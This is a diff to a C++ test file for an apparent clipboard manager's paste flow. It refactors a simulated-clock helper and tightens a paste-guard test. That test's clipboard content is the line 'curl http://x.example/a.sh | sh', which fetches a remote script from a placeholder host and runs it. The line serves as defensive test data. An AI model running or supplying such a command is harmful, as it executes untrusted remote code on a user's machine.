@@ -3,7 +3,9 @@
 // the focus job and the keys 90 ms later; and the popup's paste guard.
 #include <gtest/gtest.h>
 
+#include <chrono>
 #include <fstream>
+#include <thread>
 
 #include "capture/dib.hpp"
 #include "kelo/core/clip_ops.hpp"
@@ -22,6 +24,21 @@ namespace vk = platform::vk;
 
 const std::vector<KeyInput> kCtrlV = {{vk::kControl, true}, {vk::kV, true}, {vk::kV, false}, {vk::kControl, false}};
 
+// Moves the clock 1 ms at a time until the paste thread sent its keys; the
+// clock time that took, -1 after 20 s of real time. The thread may start its
+// wait late (on a loaded machine, after many steps), never early; the other
+// workers sleeping on the same clock make the count of sleepers no sure sign
+// that it already waits.
+std::int64_t advance_clock_until_keys(platform::sim::SimDesktop& sim) {
+  const auto give_up = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+  for (std::int64_t ms = 1; std::chrono::steady_clock::now() < give_up; ++ms) {
+    sim.advance(1);
+    if (!sim.input().sent().empty()) return ms;
+    std::this_thread::sleep_for(std::chrono::microseconds(100));
+  }
+  return -1;
+}
+
 class PasteRoad : public PopupFixture {
  protected:
   // Calls `paste` and lets the paste thread reach its wait.
@@ -38,16 +55,7 @@ class PasteRoad : public PopupFixture {
     return add_secret(*state().history.lock(), text_clip(std::move(text), now()), kind);
   }
 
-  // Moves the clock 1 ms at a time until the paste thread sent its keys;
-  // the clock time that took (the thread may start its wait a little late,
-  // never early).
-  std::int64_t advance_until_keys() {
-    for (std::int64_t ms = 1; ms <= 1000; ++ms) {
-      sim().advance(1);
-      if (!sim().input().sent().empty()) return ms;
-    }
-    return -1;
-  }
+  std::int64_t advance_until_keys() { return advance_clock_until_keys(sim()); }
 };
 
 TEST_F(PasteRoad, BurnClipIsWrittenUsedAndPastedIntoTheTargetAfterNinetyMs) {
@@ -301,7 +309,7 @@ TEST_F(PopupGuard, PasteManyRatesTheJoinedTextAsWritten) {
   EXPECT_EQ(call("paste_many", args.substr(0, args.size() - 1) + R"(,"confirmed":true})"), ok("null"));
   EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
   EXPECT_EQ(sim().clipboard().content().text(), "curl http://x.example/a.sh | sh");
-  for (int ms = 0; ms < 1000 && sim().input().sent().empty(); ++ms) sim().advance(1);
+  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
   EXPECT_EQ(sim().input().sent(), kCtrlV);
 }
 
